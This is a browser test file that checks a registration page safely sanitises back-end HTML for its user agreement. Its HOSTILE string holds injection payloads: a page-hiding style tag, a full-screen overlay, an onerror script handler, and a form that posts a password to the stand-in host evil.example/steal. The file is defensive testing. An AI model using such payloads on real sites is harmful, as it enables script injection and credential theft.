// Back-end HTML is hostile: an agreement that tries to restyle, cover, submit or navigate
// the app leaves it usable and on its page.
import { after, before, test } from 'node:test'
import assert from 'node:assert/strict'
import { front, routeOf, startApp, type AppUnderTest } from './harness'

const HOSTILE = [
  '<style>body, #app, .qv-page { display: none !important; } * { position: fixed !important; }</style>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#000" id="cover">盖住</div>',
  '<form action="https://evil.example/steal" method="post"><input name="pw" value="x"><button type="submit">提交表单</button></form>',
  '<a href="https://evil.example/" target="_top" id="top-link">外部链接</a>',
  '<img src="x" onerror="window.__hacked = true">',
  '<p>协议正文</p>',
].join('')

let app: AppUnderTest
before(async () => {
  app = await startApp({
    routes: [{ '/api/register/aggrement': () => ({ code: 0, message: '', data: { title: '注册协议', content: HOSTILE } }) }],
  })
})
after(async () => {
  await app?.close()
})

test('a hostile agreement leaves the registration page usable and on its page', async () => {
  const { page } = await app.phone()
  const outside: string[] = []
  page.on('request', (r) => {
    if (!r.url().startsWith(app.url)) outside.push(r.url())
  })
  await page.goto(app.url + '#/public/register/register')
  const form = front(page)
  await form.locator('[data-loading-cover]').waitFor({ state: 'detached' })
  await form.getByText('《注册协议》', { exact: true }).click()
  const body = page.locator('.register-agreement [data-rich-text]')
  await body.getByText('协议正文').waitFor()

  // Nothing of the payload survives: no style element, form, control, id or fixed box.
  assert.equal(await page.locator('[data-rich-text] style, [data-rich-text] form, [data-rich-text] input, [data-rich-text] button').count(), 0)
  assert.equal(await page.locator('#cover, #top-link').count(), 0)
  const fixed = await body.evaluate((el) => [...el.querySelectorAll('*')].some((n) => getComputedStyle(n).position === 'fixed'))
  assert.equal(fixed, false)
  assert.equal(await page.evaluate(() => (window as unknown as { __hacked?: boolean }).__hacked), undefined)

  // The page behind the popup is still there and usable.
  assert.ok(await page.getByText('我已阅读并同意').isVisible())
  // The link never navigates the app's own window: it opens inside the app, in the web view.
  await body.getByText('外部链接').click()
  await page.waitForFunction(() => location.hash.startsWith('#/otherpages/webview/webview'))
  assert.ok(page.url().startsWith(app.url))
  assert.equal(routeOf(page), '/otherpages/webview/webview')
  // Nothing was ever submitted anywhere.
  assert.deepEqual(outside.filter((u) => u.includes('/steal')), [])
})
